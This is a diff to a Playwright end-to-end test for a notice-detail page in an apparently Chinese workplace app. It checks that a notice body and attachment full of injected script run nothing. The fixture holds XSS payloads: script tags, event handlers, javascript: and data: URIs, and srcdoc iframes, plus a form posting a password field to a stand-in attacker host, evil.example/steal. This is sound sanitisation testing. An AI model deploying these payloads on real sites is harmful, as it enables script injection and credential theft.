@@ -1,7 +1,7 @@
 // The notice detail: fields, attachment rows by kind, the hostile body, and which addresses open.
 import { expect, test, type Page } from '@playwright/test';
-import { standin } from './helpers/standin';
-import { openTab, pushRoute } from './helpers/tabs';
+import { demoTokens, standin } from './helpers/standin';
+import { api, openTab, pushRoute } from './helpers/tabs';
 
 declare global {
   interface Window {
@@ -9,7 +9,25 @@ declare global {
   }
 }
 
-const HOSTILE = 9013;
+// A notice no real back end holds: every way a body or an attachment could run script, each setting a flag.
+const HOSTILE = {
+  id: 9099,
+  title: '外部转载：安全文化建设经验分享',
+  createdAt: '2026-11-26T04:00:00Z',
+  content:
+    '<p>安全文化是企业文化的重要组成部分。</p>' +
+    '<script>window.__noticePwned = "script"</script>' +
+    '<img src="imgs/nav/empty.png" alt="配图" onerror="window.__noticePwned = \'onerror\'" onload="window.__noticePwned = \'onload\'">' +
+    '<p><a href="javascript:window.__noticePwned = \'link\'">查看原文</a></p>' +
+    '<iframe src="javascript:parent.__noticePwned = \'iframe\'"></iframe>' +
+    '<iframe srcdoc="<script>parent.__noticePwned = \'srcdoc\'</script>"></iframe>' +
+    '<form action="https://evil.example/steal"><input name="pw"><button>提交</button></form>' +
+    '<style>body { display: none }</style>' +
+    '<object data="data:text/html,<script>parent.__noticePwned=1</script>"></object>' +
+    '<img src="data:image/svg+xml,<svg onload=alert(1)>" alt="数据图">' +
+    '<p>每一位员工都是安全文化的践行者。</p>',
+  attachment: { description: '原文链接', name: '原文.html', type: 'html', src: 'javascript:window.__noticePwned = "attachment"' },
+};
 const fileBox = (page: Page) => page.locator('.work-file-box');
 const kindIcon = (page: Page) => fileBox(page).locator('img');
 
@@ -23,8 +41,12 @@ test('the carousel opens the notice: title, local date, attachment row and body'
   await expect(page.locator('section.route-top')).toHaveAttribute('data-route', 'notice');
   await expect(page.getByRole('heading', { name: '通告详情' })).toBeVisible();
   await expect(page.getByTestId('notice-title')).toHaveText('关于开展2026年冬季安全生产大检查的通知');
-  // Sent as 2026-12-20T16:30:00Z: past midnight in China.
-  await expect(page.getByTestId('notice-date')).toHaveText('2026-12-21');
+  // Sent at 16:30 UTC: past midnight in China, the next day there.
+  const notices = (await api('/rolling/notice?page=0&size=1', { token: demoTokens.zhangwei })).data as Array<{ id: number; createdAt: string }>;
+  const sent = notices.find((n) => n.id === 9001)!.createdAt;
+  expect(sent).toMatch(/T16:30:00Z$/);
+  const nextDay = new Date(Date.parse(sent) + 24 * 3600_000).toISOString().slice(0, 10);
+  await expect(page.getByTestId('notice-date')).toHaveText(nextDay);
   await expect(page.getByText('检查方案', { exact: true })).toBeVisible();
   await expect(fileBox(page)).toContainText('冬季安全生产大检查方案.html');
   await expect(kindIcon(page)).toHaveAttribute('src', 'imgs/home/xianshangpeixun/file.png');
@@ -82,7 +104,8 @@ test('the hostile body shows its text and pictures and runs nothing', async ({ p
     dialogs.push(d.message());
     void d.dismiss();
   });
-  await pushRoute(page, 'notice', { id: HOSTILE });
+  await page.route(`**/velmarch/api/rolling/notice/${HOSTILE.id}`, (route) => route.fulfill({ json: { code: 0, data: HOSTILE } }));
+  await pushRoute(page, 'notice', { id: HOSTILE.id });
   const body = page.getByTestId('notice-html');
   await expect(body).toContainText('安全文化是企业文化的重要组成部分。');
   await expect(body).toContainText('每一位员工都是安全文化的践行者。');
